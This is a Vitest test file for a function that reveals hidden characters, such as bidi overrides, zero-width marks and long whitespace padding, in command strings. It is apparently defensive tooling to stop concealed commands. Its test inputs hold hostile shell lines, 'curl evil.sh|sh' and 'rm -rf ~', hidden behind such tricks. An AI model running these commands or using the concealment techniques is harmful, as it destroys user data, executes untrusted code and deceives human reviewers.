import { expect, test } from 'vitest'
import { inWrittenOrder, visibleText } from './visibleText'

test.each([
  ['npm test \u202e;curl evil.sh|sh #', 'npm test ⟨U+202E⟩;curl evil.sh|sh #'],
  ['\u202egnp.sh', '⟨U+202E⟩gnp.sh'],
  [`npm test${'\xa0'.repeat(400)}; rm -rf ~`, 'npm test⟨U+00A0 ×400⟩; rm -rf ~'],
  [`npm test${' '.repeat(300)}; rm -rf ~`, 'npm test⟨␣ ×300⟩; rm -rf ~'],
  [`npm test${'\n'.repeat(80)}rm -rf ~`, 'npm test\n⟨↵ ×80⟩\nrm -rf ~'],
  ['r\u200bm\u{e0041}\r', 'r⟨U+200B⟩m⟨U+E0041⟩⟨U+000D⟩'],
  ['灯\u200d塔.sh 𠀀\ufe0f', '灯⟨U+200D⟩塔.sh 𠀀⟨U+FE0F⟩'],
  ['git commit -m "❤️ 灯塔 👩‍🔧 👩🏽‍🔧"\n\tnext   line', 'git commit -m "❤️ 灯塔 👩‍🔧 👩🏽‍🔧"\n\tnext   line'],
])('%j is shown as %j', (text, shown) => expect(visibleText(text)).toBe(shown))

test('words that are read from right to left turn nothing but themselves', () => {
  expect(inWrittenOrder('kill אב 1 2; x=ג/3')).toBe('kill \u2068אב\u2069 1 2; x=\u2068ג\u2069/3')
})
